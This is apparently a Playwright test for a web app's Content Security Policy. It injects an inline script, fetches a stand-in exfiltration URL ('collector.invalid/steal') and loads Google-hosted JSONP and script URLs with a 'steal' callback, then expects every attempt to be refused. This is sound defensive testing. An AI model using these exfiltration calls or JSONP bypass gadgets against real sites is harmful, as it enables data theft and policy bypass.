import { expect, reportPolicyViolations, test } from "./fixtures";

// A page of its own: the shared one fails a test on the violations this test sets out to cause.
test("the built app refuses an injected inline script and a call to a foreign host", async ({
  browser,
  standin,
}) => {
  const page = await browser.newPage();
  const violations: string[] = [];
  page.on("console", (message) => {
    if (/Content Security Policy/i.test(message.text())) violations.push(message.text());
  });
  await page.addInitScript(reportPolicyViolations);
  await page.goto(standin.url);
  await expect(page.getByRole("img", { name: "Tarvo" })).toBeVisible();
  expect(violations).toEqual([]);

  const ran = await page.evaluate(() => {
    const script = document.createElement("script");
    script.textContent = "window.injected = true;";
    document.body.append(script);
    return Reflect.get(window, "injected") === true;
  });
  expect(ran).toBe(false);
  const called = await page.evaluate(() =>
    fetch("https://collector.invalid/steal").then(
      () => "sent",
      () => "refused",
    ),
  );
  expect(called).toBe("refused");
  // The stand-in map's build takes no script from the Google hosts, which serve user content.
  const googleScripts = [
    "https://www.google.com/complete/search?client=chrome&q=x&callback=steal",
    "https://lh3.googleusercontent.com/steal.js",
    "https://www.gstatic.com/steal.js",
    "https://maps.googleapis.com/maps/api/js?callback=steal",
  ];
  await page.evaluate((urls) => {
    for (const url of urls) {
      const script = document.createElement("script");
      script.src = url;
      document.body.append(script);
    }
  }, googleScripts);
  await expect.poll(() => violations.join("\n")).toMatch(/script-src-elem refused inline/);
  for (const url of googleScripts) {
    const origin = new URL(url).origin;
    await expect
      .poll(() => violations.some((v) => v.includes(`script-src-elem refused ${origin}`)))
      .toBe(true);
  }
  await expect.poll(() => violations.join("\n")).toMatch(/connect-src refused https:\/\/collector/);
  await page.close();
});
